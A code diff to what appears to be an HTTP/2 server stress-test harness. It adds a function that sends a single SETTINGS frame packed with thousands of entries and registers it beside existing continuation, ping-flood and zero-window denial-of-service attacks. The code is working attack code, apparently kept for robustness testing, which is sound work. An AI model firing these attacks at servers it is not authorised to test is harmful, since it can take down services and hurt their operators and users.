@@ -21,6 +21,7 @@ The attacks the tests send can be sent by hand too, to a server of
 import select
 import socket
 import ssl
+import struct
 import time
 
 import hpack
@@ -367,6 +368,12 @@ def settings_flood(p, count):
             return
 
 
+def settings_entries(p, count):
+    # One SETTINGS frame of `count` entries, each for the server to apply.
+    entry = struct.pack("!HL", SettingsFrame.MAX_CONCURRENT_STREAMS, 100)
+    p.send(struct.pack("!L", 6 * count)[1:] + b"\x04\x00\x00\x00\x00\x00" + entry * count)
+
+
 def ping_flood(p, count):
     frame = PingFrame(0, b"12345678").serialize()
     for _ in range(0, count, 1000):
@@ -395,6 +402,7 @@ ATTACKS = {
     "continuation": (continuation_with_headers, 5000, True, {}),
     "continuation-empty": (continuation_empty, 200000, True, {}),
     "settings-flood": (settings_flood, 500000, False, {}),
+    "settings-entries": (settings_entries, 2700, True, {}),
     "ping-flood": (ping_flood, 500000, False, {}),
     "zero-window": (zero_window, None, True, SHUT),
     "body-never-sent": (body_never_sent, None, True, {}),
